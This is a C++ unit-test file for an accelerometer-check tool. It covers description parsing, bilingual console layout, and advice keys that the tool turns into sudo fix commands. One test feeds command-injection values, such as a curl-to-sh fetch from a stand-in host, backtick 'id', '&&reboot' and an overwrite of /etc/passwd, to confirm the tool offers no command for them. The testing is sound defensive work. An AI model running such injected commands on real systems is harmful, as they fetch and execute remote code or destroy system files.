        SourceAtRest AtRest;
    } cases[] = {
        {L"SensorBridgeLinux\nsource: hdaps\ntemperature: given\nresolution: 1\nat rest: noisy\n",
         LIBRARY_BRIDGE_LINUX, TEMPERATURE_GIVEN, 1.0, AT_REST_NOISY},
        {L"SensorBridgeLinux: no accelerometer\r\ntemperature: none\r\nresolution: 0.156\r\nat rest: may hold still\r\n",
         LIBRARY_BRIDGE_LINUX, TEMPERATURE_NONE, 0.156, AT_REST_MAY_HOLD_STILL},
        {L"SensorBridgeWindows\ntemperature: none \nresolution: 12.5", LIBRARY_BRIDGE_WINDOWS, TEMPERATURE_NONE, 12.5,
         AT_REST_UNSAID},
        {L"SensorBridgeLinuxNext\ntemperature:none\nresolution: 1.2.3\nat rest: Noisy", LIBRARY_BRIDGE_OTHER,
         TEMPERATURE_UNSAID, 0.0, AT_REST_UNSAID},
        {L"other\nresolution: -1\nresolution: .\nsource: temperature: none", LIBRARY_BRIDGE_OTHER,
         TEMPERATURE_UNSAID, 0.0, AT_REST_UNSAID},
        {L"temperature: none\nresolution: 99999999", LIBRARY_BRIDGE_OTHER, TEMPERATURE_UNSAID, 0.0, AT_REST_UNSAID},
        {L"", LIBRARY_BRIDGE_OTHER, TEMPERATURE_UNSAID, 0.0, AT_REST_UNSAID},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Description));
        BridgeWords words;
        ReadBridgeWords(c.Description, &words);
        EXPECT_EQ(c.Kind, words.Kind);
        EXPECT_EQ(c.Temperature, words.Traits.Temperature);
        EXPECT_DOUBLE_EQ(c.Resolution, words.Traits.Resolution);
        EXPECT_EQ(c.AtRest, words.Traits.AtRest);
    }
    BridgeWords none;
    ReadBridgeWords(NULL, &none);
    EXPECT_EQ(LIBRARY_UNDESCRIBED, none.Kind);
}

TEST(SensorCheckText, FindsTheAdviceLineOfADescription)
{
    const struct {
        const wchar_t *Description;
        const wchar_t *Advice;
    } cases[] = {
        {L"bridge\nadvice: load the module\nreadings: 0\n", L"load the module"},
        {L"advice: first\r\nadvice: second\n", L"first"},
        {L"bridge\nadvice:no space\nsource: advice: inside", L""},
        {L"bridge\nadvice: ", L""},
        {L"advice: \x1b[2Jcleared\tscreen\x7f\n", L"?[2Jcleared?screen?"},
        {L"", L""},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Description));
        WCHAR advice[64];
        DescriptionAdvice(c.Description, advice, 64);
        EXPECT_STREQ(c.Advice, advice);
    }
}

// The lines of a check's output as they came through the pipe, in UTF-16.
std::vector<std::wstring> OutputLines(const std::string &raw)
{
    std::wstring text(raw.size() + 1, L'\0');
    int length = MultiByteToWideChar(CP_UTF8, 0, raw.data(), static_cast<int>(raw.size()), &text[0],
                                     static_cast<int>(text.size()));
    text.resize(length > 0 ? static_cast<size_t>(length) : 0);
    std::vector<std::wstring> lines;
    size_t at = 0;
    while (at <= text.size()) {
        size_t end = text.find(L"\r\n", at);
        if (end == std::wstring::npos) {
            if (at < text.size())
                lines.push_back(text.substr(at));
            break;
        }
        lines.push_back(text.substr(at, end - at));
        at = end + 2;
    }
    return lines;
}

// Columns on a console with a Japanese font: two for the characters of the
// CJK blocks and the full-width forms, and for the degree sign.
int ConsoleColumns(const std::wstring &line)
{
    int columns = 0;
    for (wchar_t c : line)
        columns += (c >= 0x2E80 && c <= 0xFFE6) || c == 0xB0 ? 2 : 1;
    return columns;
}

bool IsKatakanaInAWord(wchar_t c)
{
    return (c >= 0x30A1 && c <= 0x30FA) || c == 0x30FC;
}

// What a reader of the output would take for broken lines: one wider than
// 80 columns, one that starts with 、。」） or ends with 「（, a katakana word
// split across two lines.
void ExpectLaidOut(const std::vector<std::wstring> &lines)
{
    for (size_t i = 0; i < lines.size(); i++) {
        const std::wstring &line = lines[i];
        SCOPED_TRACE(Utf8(line));
        EXPECT_LE(ConsoleColumns(line), 80);
        size_t first = line.find_first_not_of(L' ');
        if (first == std::wstring::npos)
            continue;
        EXPECT_EQ(nullptr, wcschr(L"、。」）", line[first])) << "starts with a mark that ends a phrase";
        EXPECT_EQ(nullptr, wcschr(L"「（", line.back())) << "ends with an opening bracket";
        if (i + 1 < lines.size()) {
            size_t next = lines[i + 1].find_first_not_of(L' ');
            EXPECT_FALSE(next != std::wstring::npos && IsKatakanaInAWord(line.back()) &&
                         IsKatakanaInAWord(lines[i + 1][next]))
                << "a katakana word goes on to the next line: " << Utf8(lines[i + 1]);
        }
    }
}

TEST_F(SensorCheckTest, LaysOutEveryCaseWithinTheWidthInEitherLanguage)
{
    FakeTree empty;
    ASSERT_TRUE(MakeFakeTree(&empty));
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", TreeRoot(empty).c_str());
    const struct {
        const char *Name;
        std::function<void()> Install;
        const wchar_t *Arguments;
    } cases[] = {
        {"no library", [] { InstallSensorLibrary(SENSOR_MISSING); }, L"--seconds 1"},
#ifdef HAVE_SENSOR_FIXTURE64
        {"a 64-bit file", [] { InstallFileAsSensorLibrary(L"SensorFixture_64bit.dll"); }, L"--seconds 1"},
#endif
        {"a decorated export", [] { InstallFileAsSensorLibrary(L"SensorFixture_Decorated.dll"); }, L"--seconds 1"},
        {"no export", [] { InstallSensorLibrary(SENSOR_NO_EXPORT); }, L"--seconds 1"},
        {"the working stand-in",
         [] {
             InstallSensorLibrary(SENSOR_STANDIN);
             ResetStandIn(STANDIN_MODE_SIMULATE);
         },
         L"--seconds 1"},
        {"the Linux bridge without a device", [] { InstallSensorLibrary(SENSOR_BRIDGE_LINUX); }, L"--seconds 1"},
        {"--help", [] {}, L"--help"},
    };
    for (const auto &c : cases) {
        for (const wchar_t *language : {L"ja", L"en"}) {
            SCOPED_TRACE(std::string(c.Name) + " in " + Narrow(language));
            c.Install();
            CheckRun run = RunSensorCheck(std::wstring(c.Arguments) + L" --lang " + language);
            std::vector<std::wstring> lines = OutputLines(run.Raw);
            EXPECT_GT(lines.size(), 3u) << run.Raw;
            ExpectLaidOut(lines);
        }
    }
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", NULL);
    RemoveTreePath(empty, "");
}

// The text under the "what to do" label: its line and the ones that go on
// under it, joined by spaces.
std::string WhatToDo(const CheckRun &run, bool japanese)
{
    const std::wstring label = japanese ? L"対処方法" : L"what to do";
    std::string said;
    bool under = false;
    for (const std::wstring &line : OutputLines(run.Raw)) {
        // Under the label: its text's lines, and a command that stands at the
        // margin for it is wider than the line (no label's run of spaces in it).
        bool command = !line.empty() && line[0] != L' ' && line.find(L"  ") == std::wstring::npos;
        if (line.compare(0, label.size(), label) == 0) {
            under = true;
        } else if (!under || (line.compare(0, 1, L" ") != 0 && !command)) {
            under = false;
            continue;
        }
        size_t text = line.find_first_not_of(L' ', line.compare(0, label.size(), label) == 0 ? label.size() : 0);
        said += Utf8(line.substr(text == std::wstring::npos ? line.size() : text)) + " ";
    }
    return said;
}

bool SaysInJapanese(const std::string &text)
{
    // Every Japanese character is three bytes in UTF-8, led by 0xE3 to 0xE9.
    for (unsigned char c : text)
        if (c >= 0xE3 && c <= 0xE9)
            return true;
    return false;
}

struct AdviceRow {
    const char *Name;
    std::function<void()> Install;
    std::vector<std::string> Japanese;  // phrases under "what to do", as UTF-8
    std::vector<std::string> English;
};

// Each row in the system's language and in the other one: the check's own
// words for the key, not the bridge's English sentence.
void ExpectAdvice(const AdviceRow &row, const char *sentence)
{
    SCOPED_TRACE(row.Name);
    for (const wchar_t *arguments : {L"--describe", SystemSpeaksJapanese() ? L"--describe --lang en" :
                                                                            L"--describe --lang ja"}) {
        SCOPED_TRACE(Narrow(arguments));
        bool japanese = wcsstr(arguments, L"--lang") != NULL ? wcsstr(arguments, L"--lang ja") != NULL
                                                             : SystemSpeaksJapanese();
        row.Install();
        CheckRun run = RunSensorCheck(arguments);
        EXPECT_EQ(static_cast<DWORD>(CHECK_NO_SAMPLES), run.ExitCode) << run.Raw;
        std::string said = WhatToDo(run, japanese);
        for (const std::string &phrase : japanese ? row.Japanese : row.English)
            EXPECT_NE(std::string::npos, (japanese ? WithoutSpaces(said) : Flattened(said))
                                             .find(japanese ? WithoutSpaces(phrase) : phrase))
                << "missing \"" << phrase << "\" in: " << run.Raw;
        EXPECT_EQ(japanese, SaysInJapanese(said)) << said;
        if (sentence != NULL) {
            EXPECT_EQ(std::string::npos, run.Output.find(sentence)) << "the bridge's sentence gives way: " << run.Raw;
        }
        EXPECT_EQ(std::string::npos, run.Raw.find("advice key:")) << run.Raw;
        ExpectLaidOut(OutputLines(run.Raw));
    }
}

// A bridge's advice key with its arguments (the described fixture gives the
// key line that SENSOR_FIXTURE_ADVICE_KEY holds), in the check's words for
// a key that it knows; the bridge's own sentence for one that it does not, or
// for a key line that is not of the form.
TEST_F(SensorCheckTest, SaysTheBridgesAdviceInTheUsersLanguage)
{
    const char *sentence = "Nothing: the fixture reads a machine at rest.";
    auto keyed = [](const wchar_t *key) {
        return [key] {
            InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
            SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", key);
        };
    };
    const AdviceRow known[] = {
        {"no accelerometer", keyed(L"windows-no-accelerometer"),
         {"この PC には加速度センサーがないか", "デバイス マネージャーの [センサー] で確認する"},
         {"This machine may have no accelerometer", "look for it under Sensors in Device Manager"}},
        {"no Sensor API", keyed(L"windows-no-sensor-api; file=C:\\Windows\\SysWOW64\\Sensor.DLL"),
         {"この Windows には、Windows ブリッジが使うセンサー API がありません",
          "Sensor.DLL (ドライバーのメーカーが提供するもの) を C:\\Windows\\SysWOW64\\Sensor.DLL に"},
         {"This Windows has no Sensor API", "at C:\\Windows\\SysWOW64\\Sensor.DLL in place of the bridge"}},
        {"no Sensor API, a path not of Windows' form", keyed(L"windows-no-sensor-api; file=/tmp/x"),
         {"を C:\\WINDOWS\\system32\\Sensor.DLL にインストールしてください"},
         {"at C:\\WINDOWS\\system32\\Sensor.DLL in place of the bridge"}},
        {"Wine", keyed(L"windows-under-wine; file=C:\\windows\\system32\\Sensor.DLL"),
         {"Wine には Windows センサー API がありません",
          "SensorBridgeLinux.dll を、このブリッジの代わりに C:\\windows\\system32\\Sensor.DLL にコピーしてください",
          "[センサー ブリッジ] で [Linux の加速度センサー (Wine 上)] を選択すると"},
         {"This is Wine, which has no Windows Sensor API",
          "Copy SensorBridgeLinux.dll from TAMBRILO's installation folder to C:\\windows\\system32\\Sensor.DLL",
          "setup does that when Sensor bridge > Linux accelerometer (under Wine) is chosen"}},
        {"group policy", keyed(L"windows-policy"),
         {"管理者に依頼してください", "[Windows コンポーネント] > [場所とセンサー] > [センサーをオフにする]"},
         {"Ask the administrator", "Windows Components > Location and Sensors > Turn off sensors"}},
        {"privacy settings", keyed(L"windows-access-denied"),
         {"Windows のプライバシー設定で", "[設定] > [プライバシーとセキュリティ]"},
         {"Windows' privacy settings", "Settings > Privacy & security"}},
        // The chips of a module the check knows, and a command for one it does not.
        {"modules to load", keyed(L"linux-load-module; modules=hdaps,lis3lv02d"),
         {"(hdaps は hdaps チップ用) を次のいずれかのコマンドで読み込んでから", "sudo modprobe hdaps",
          "sudo modprobe lis3lv02d"},
         {"the driver for this machine's chip (hdaps for the hdaps chip) with one of these commands",
          "sudo modprobe hdaps sudo modprobe lis3lv02d Where none makes a device"}},
        {"a file it may not read", keyed(L"linux-permission; file=/sys/devices/platform/hdaps/position"),
         {"/sys/devices/platform/hdaps/position の読み取り権限がありません", "PC を再起動すると元に戻ります",
          "sudo chmod a+r /sys/devices/platform/hdaps/position"},
         {"This user may not read /sys/devices/platform/hdaps/position. Let every user read it with this command",
          "sudo chmod a+r /sys/devices/platform/hdaps/position"}},
        {"a slow device",
         keyed(L"linux-raise-rate; rate=1; to=12.5; file=/sys/bus/iio/devices/iio:device0/sampling_frequency"),
         {"サンプリング レートは 1 Hz で、低すぎます",
          "echo 12.5 | sudo tee /sys/bus/iio/devices/iio:device0/sampling_frequency"},
         {"sampling rate is 1 Hz, too low", "echo 12.5 | sudo tee /sys/bus/iio/devices/iio:device0/sampling_frequency"}},
        {"a device that another program streams",
         keyed(L"linux-device-busy; file=/sys/bus/iio/devices/iio:device0/buffer/enable"),
         {"別のプログラムがこの加速度センサーのバッファーからデータを読み取っている",
          "(/sys/bus/iio/devices/iio:device0/buffer/enable が 1 です)", "[自動回転] をオフにします",
          "sudo systemctl stop iio-sensor-proxy"},
         {"Another program streams this accelerometer through its buffer "
          "(/sys/bus/iio/devices/iio:device0/buffer/enable reads 1)",
          "Auto Rotate off in the quick settings", "sudo systemctl stop iio-sensor-proxy"}},
    };
    for (const AdviceRow &row : known)
        ExpectAdvice(row, sentence);

    // Where the check cannot say it, the bridge's sentence stands, in English.
    const wchar_t *unsaid[] = {
        L"some-later-key; what=1",
        L"linux-load-module",
        L"linux-load-module; modules=hdaps;modprobe evil",
        L"linux-load-module; modules=hdaps && reboot",
        L"linux-load-module; modules=,",
        L"Windows-Policy",
        L"windows-policy;",
    };
    for (const wchar_t *key : unsaid) {
        SCOPED_TRACE(Narrow(key));
        InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
        SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", key);
        CheckRun run = RunSensorCheck(L"--describe --lang ja");
        EXPECT_EQ(static_cast<DWORD>(CHECK_NO_SAMPLES), run.ExitCode) << run.Raw;
        EXPECT_NE(std::string::npos, Flattened(WhatToDo(run, true)).find(sentence)) << run.Raw;
    }

    // A value that a command cannot hold as it is: the fix in words, no command
    // to run as root; a long path that it can hold, whole on a line of its own.
    const std::wstring longPath = L"/sys/" + std::wstring(266, L'a');
    const std::wstring longKey = L"linux-permission; file=" + longPath;
    const struct {
        const wchar_t *Key;
        bool Command;
    } values[] = {
        {L"linux-permission; file=/sys/x$(curl${IFS}-s${IFS}http://example.invalid/x|sh)", false},
        {L"linux-permission; file=/sys/x`id`", false},
        {L"linux-permission; file=/sys/x&&reboot", false},
        {L"linux-permission; file=/sys/x|sh", false},
        {L"linux-permission; file=/sys/x>/etc/passwd", false},
        {L"linux-permission; file=/sys/x\x00A0y", false},
        {L"linux-permission; file=relative/path", false},
        {L"linux-raise-rate; rate=1; file=/sys/x", false},
        {L"linux-raise-rate; rate=1; to=$(reboot); file=/sys/x", false},
        {L"linux-raise-rate; rate=1; to=12.5; file=/sys/x y", false},
        {longKey.c_str(), true},
    };
    for (const auto &value : values) {
        SCOPED_TRACE(Narrow(value.Key));
        InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
        SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", value.Key);
        for (const wchar_t *language : {L"en", L"ja"}) {
            CheckRun run = RunSensorCheck(std::wstring(L"--describe --lang ") + language);
            std::string said = WhatToDo(run, language[0] == L'j');
            bool command = said.find("sudo ") != std::string::npos;
            EXPECT_EQ(value.Command, command) << run.Raw;
            if (!value.Command) {
                EXPECT_NE(std::string::npos,
                          WithoutSpaces(said).find(language[0] == L'j' ? "コマンドは表示しません" : "givesnocommandforit"))
                    << run.Raw;
            } else {
                EXPECT_NE(std::string::npos, run.Raw.find("\r\nsudo chmod a+r " + Narrow(longPath) + "\r\n"))
                    << run.Raw;
            }
        }
    }
    SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", NULL);
}

// The real bridges' advice as they give it, in the user's language: the Linux
// bridge without a device, the Windows bridge on each Sensor API problem that
// it knows the fix for (the fake Sensor API's).
TEST_F(SensorCheckTest, SaysTheRealBridgesAdviceInTheUsersLanguage)
{
    FakeTree empty;
    ASSERT_TRUE(MakeFakeTree(&empty));
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", TreeRoot(empty).c_str());
    ExpectAdvice({"the Linux bridge without a device", [] { InstallSensorLibrary(SENSOR_BRIDGE_LINUX); },
                  {"加速度センサーのドライバーがデバイスを作成していません", "modprobe "},
                  {"No accelerometer driver has made a device here", "modprobe "}},
                 NULL);
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", NULL);
    RemoveTreePath(empty, "");

    if (!FakeSensorApiAllowed())
        GTEST_SKIP() << "the fake Sensor API is registered only under Wine";
    auto windows = [](std::function<void()> problem) {
        return [problem] {
            ASSERT_TRUE(UseFakeSensorApi());
            problem();
            InstallSensorLibrary(SENSOR_BRIDGE_WINDOWS);
        };
    };
    const AdviceRow rows[] = {
        {"no accelerometer", windows([] {}), {"デバイス マネージャーの [センサー] で確認する"},
         {"look for it under Sensors in Device Manager"}},
        {"no Sensor API, under Wine", windows(UnregisterFakeSensorApi), {"Wine には Windows センサー API がありません"},
         {"This is Wine, which has no Windows Sensor API"}},
        {"group policy",
         windows([] {
             SetFakeSensorFailure(FAKE_CALL_CREATE_MANAGER, HRESULT_FROM_WIN32(ERROR_ACCESS_DISABLED_BY_POLICY));
         }),
         {"[Windows コンポーネント] > [場所とセンサー] > [センサーをオフにする]"},
         {"Windows Components > Location and Sensors > Turn off sensors"}},
        {"access denied",
         windows([] {
             AddFakeSensor(0, L"Accelerometer", L"Base", 10);
             SetFakeSensorState(0, SENSOR_STATE_ACCESS_DENIED);
         }),
         {"Windows のプライバシー設定で"}, {"Windows' privacy settings"}},
    };
    for (const AdviceRow &row : rows)
        ExpectAdvice(row, NULL);
    ResetFakeSensorApi();
}

// On 64-bit Windows a 32-bit program opening system32 opens SysWOW64: the
// check says which file it means, and gives one way to put it right, the
// 64-bit folder's when a library sits there, not that and the general one.
TEST_F(SensorCheckTest, SaysOnceWhereTheLibraryGoesOnSixtyFourBitWindows)
{
    if (NativeSystemLibraryPath().empty())
        GTEST_SKIP() << "32-bit Windows has one system folder; test_sensorcheck_win64 runs this in a 64-bit prefix";
    const struct {
        const char *Name;
        SensorInstall Install;
        std::vector<std::string> English, Japanese;     // under "what to do"
        std::vector<std::string> EnglishNote, JapaneseNote;
    } cases[] = {
        {"no library anywhere", SENSOR_MISSING,
         {"at exactly C:\\WINDOWS\\system32\\Sensor.DLL (on this 64-bit Windows, the file "
          "C:\\windows\\SysWOW64\\Sensor.DLL): TAMBRILO looks for it nowhere else"},
         {"必ず C:\\WINDOWS\\system32\\Sensor.DLL (この 64 ビット版 Windows では、ファイル "
          "C:\\windows\\SysWOW64\\Sensor.DLL) にインストールしてください"},
         {"when a 32-bit program such as TAMBRILO opens C:\\WINDOWS\\system32\\Sensor.DLL, Windows opens the file "
          "of that name in C:\\windows\\SysWOW64 instead"},
         {"C:\\WINDOWS\\system32\\Sensor.DLL を開くと、実際には C:\\windows\\SysWOW64 内のファイルが開かれます"}},
        {"a library only in the 64-bit system32", SENSOR_ONLY_IN_NATIVE_SYSTEM,
         {"Put the sensor's 32-bit Sensor.DLL in C:\\windows\\SysWOW64, where TAMBRILO sees it as the Sensor.DLL in "
          "system32."},
         {"センサー付属の 32 ビット版 Sensor.DLL を C:\\windows\\SysWOW64 に置いてください。"},
         {"sits in C:\\windows\\System32, the 64-bit system folder, instead"},
         {"代わりに 64 ビットのシステム フォルダー C:\\windows\\System32 にあります"}},
    };
    for (const auto &c : cases) {
        for (bool japanese : {false, true}) {
            SCOPED_TRACE(std::string(c.Name) + (japanese ? " in Japanese" : " in English"));
            InstallSensorLibrary(c.Install);
            CheckRun run = RunSensorCheck(japanese ? L"--lang ja" : L"--lang en");
            EXPECT_EQ(static_cast<DWORD>(CHECK_NO_LIBRARY), run.ExitCode) << run.Raw;
            std::string said = WhatToDo(run, japanese);
            for (const std::string &phrase : japanese ? c.Japanese : c.English)
                EXPECT_NE(std::string::npos, (japanese ? WithoutSpaces(said) : Flattened(said))
                                                 .find(japanese ? WithoutSpaces(phrase) : phrase))
                    << "missing \"" << phrase << "\" in: " << run.Raw;
            for (const std::string &phrase : japanese ? c.JapaneseNote : c.EnglishNote)
                EXPECT_TRUE(Holds(run, phrase, japanese)) << "missing \"" << phrase << "\" in: " << run.Raw;
            size_t labels = 0;
            const std::string label = japanese ? "\n対処方法" : "\nwhat to do";
            for (size_t at = run.Raw.find(label); at != std::string::npos; at = run.Raw.find(label, at + 1))
                labels++;
            EXPECT_EQ(1u, labels) << "one way to put it right: " << run.Raw;
            // Every path that the user is told names the file that it really is.
            const std::string flat = Flattened(run.Raw), opened = "C:\\WINDOWS\\system32\\Sensor.DLL";
            for (size_t at = flat.find(opened); at != std::string::npos; at = flat.find(opened, at + 1))
                EXPECT_NE(std::string::npos, flat.substr(at, 160).find("SysWOW64")) << flat.substr(at, 160);
            // And so does the result.
            const std::wstring result = TempPath(L"result64.txt");
            RunSensorCheck(L"--lang en --result \"" + result + L"\"");
            std::string raw;
            EXPECT_EQ("C:\\windows\\SysWOW64\\Sensor.DLL", ResultLines(result, &raw)["file"]) << raw;
            DeleteFileW(result.c_str());
            ExpectLaidOut(OutputLines(run.Raw));
        }
    }
    InstallSensorLibrary(SENSOR_STANDIN);
}

// Each table may be as long as its limit; one more entry, or a byte more than
// the size limit, and the file is no plausible library, whose names are not read.
TEST(LibraryFiles, TablesUpToTheirLimitsArePlausible)
{
    const struct {
        const char *Name;
        std::vector<BYTE> Image;
        ImplausiblePart Implausible;
        ULONGLONG Count;        // of what is implausible
        DWORD ExportCount;      // the names read
    } cases[] = {
        {"sections at the limit", CraftDll(1024, SECTION_LIMIT), PLAUSIBLE, 0, 0},
        {"a section more", CraftDll(1024, SECTION_LIMIT + 1), IMPLAUSIBLE_SECTIONS, SECTION_LIMIT + 1, 0},
        {"imports at the limit", CraftImports(IMPORT_LIMIT), PLAUSIBLE, 0, 0},
        {"an import more", CraftImports(IMPORT_LIMIT + 1), IMPLAUSIBLE_IMPORTED_DLLS, IMPORT_LIMIT + 1, 0},
        {"exports at the limit", CraftExportNames(EXPORT_LIMIT), PLAUSIBLE, 0, EXPORT_LIMIT},
        {"an export more", CraftExportNames(EXPORT_LIMIT + 1), IMPLAUSIBLE_EXPORTED_NAMES, EXPORT_LIMIT + 1, 0},
        {"the size limit", CraftDll(LIBRARY_SIZE_LIMIT), PLAUSIBLE, 0, 0},
        {"a byte more", CraftDll(LIBRARY_SIZE_LIMIT + 1), IMPLAUSIBLE_BYTES, LIBRARY_SIZE_LIMIT + 1ULL, 0},
    };
    const std::wstring path = TempPath(L"limits.dll");
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        HANDLE hFile = CreateFileW(path.c_str(), GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL);
        ASSERT_NE(INVALID_HANDLE_VALUE, hFile);
        DWORD written = 0;
        WriteFile(hFile, c.Image.data(), static_cast<DWORD>(c.Image.size()), &written, NULL);
        CloseHandle(hFile);
        ASSERT_EQ(c.Image.size(), written);
        LibraryFile file;
        ASSERT_TRUE(InspectLibraryFile(path.c_str(), &file));
        EXPECT_EQ(c.Implausible, file.Implausible);
        EXPECT_EQ(c.Count, file.Implausible != PLAUSIBLE ? file.ImplausibleCount : 0);
        EXPECT_EQ(c.ExportCount, file.ExportCount);
    }
    DeleteFileW(path.c_str());
}

} // namespace
